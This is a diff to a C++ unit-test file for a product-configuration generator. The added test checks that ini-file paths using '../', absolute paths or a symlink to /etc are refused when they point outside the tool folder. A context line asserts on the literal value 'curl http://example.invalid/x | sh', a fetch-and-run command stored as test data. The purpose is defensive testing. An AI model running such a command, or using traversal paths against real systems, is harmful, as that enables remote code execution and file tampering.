@@ -4,6 +4,8 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
+
 #include "LoaderUtil.h"
 #include "ProductDeck/ProductDeckClass.h"
 #include "RegenTestSupport.h"
@@ -139,6 +141,49 @@ TEST_F(ProdSelGen, PackageIniFilesSetNoHostCommand) {
     Select("PL", false);
     ASSERT_EQ(Run(), 0);
     EXPECT_EQ(Conf(TopText()).Get("control", "externreset"), "curl http://example.invalid/x | sh");
+}
+
+// A package's ini files cannot choose where the tool writes: an image or
+// header path that resolves outside the tool folder and the regeneration
+// folder refuses the generation, naming the key and the path.
+TEST_F(ProdSelGen, PackageIniPathsStayInsideTheToolFolder) {
+    const std::string outside = fs::path(dir.Path()).parent_path().string() + "/elsewhere.bin";
+    const std::string ovwr = dir.Path("product_sets/mvr_products/PX_ovwrcfg_uart.ini");
+    const std::string base_text = ReadString(base);
+    const std::string ovwr_text = ReadString(ovwr);
+    fs::create_symlink("/etc", dir.Path("etc_link"));
+    const struct {
+        const std::string* file;
+        std::string text;
+        const char* says;
+    } cases[] = {
+        // Converted against the base ini's folder: up and out of the tool folder.
+        {&base, Replace(base_text, "blpath = img/bl.bin", "blpath = ../../bl.bin"),
+         "PrSelGenFrBaseCfg bootloader[blpath]="},
+        {&base, Replace(base_text, "syspath = img/sys.bin", "syspath = " + outside),
+         "PrSelGenFrBaseCfg system[syspath]="},
+        {&base, base_text + "[cp_system]\ncp_syspath = etc_link/cp.bin\n", "PrSelGenFrBaseCfg cp_system[cp_syspath]="},
+        {&ovwr, ovwr_text + "[flexfile0]\nfilepath = " + outside + "\n", "ProcOvwrItems flexfile0[filepath]="},
+        {&ovwr, ovwr_text + "[system]\nheadpath = /tmp/sys_head.bin\n", "ProcOvwrItems system[headpath]="},
+    };
+    const std::string before = TopText();
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.text);
+        WriteFile(*c.file, c.text);
+        EXPECT_EQ(Run(), SharedDefs::ParameterError);
+        const auto errors = lines.Error();
+        const bool named = std::any_of(errors.begin(), errors.end(), [&](const std::string& l) {
+            return l.rfind(c.says, 0) == 0 && l.find("lies outside the tool folder") != std::string::npos;
+        });
+        EXPECT_TRUE(named) << ::testing::PrintToString(errors);
+        EXPECT_EQ(TopText(), before);
+        WriteFile(base, base_text);
+        WriteFile(ovwr, ovwr_text);
+    }
+    // Inside the regeneration folder is the package's own place.
+    Asso().pkg_bins_regen_targetdir = fs::path(outside).parent_path().string() + "/regen";
+    WriteFile(ovwr, ovwr_text + "[flexfile0]\nfilepath = " + Asso().pkg_bins_regen_targetdir + "/nv.bin\n");
+    EXPECT_EQ(Run(), 0) << ::testing::PrintToString(lines.Error());
 }
 
 TEST_F(ProdSelGen, RefusalsLeaveTheFileUnchanged) {
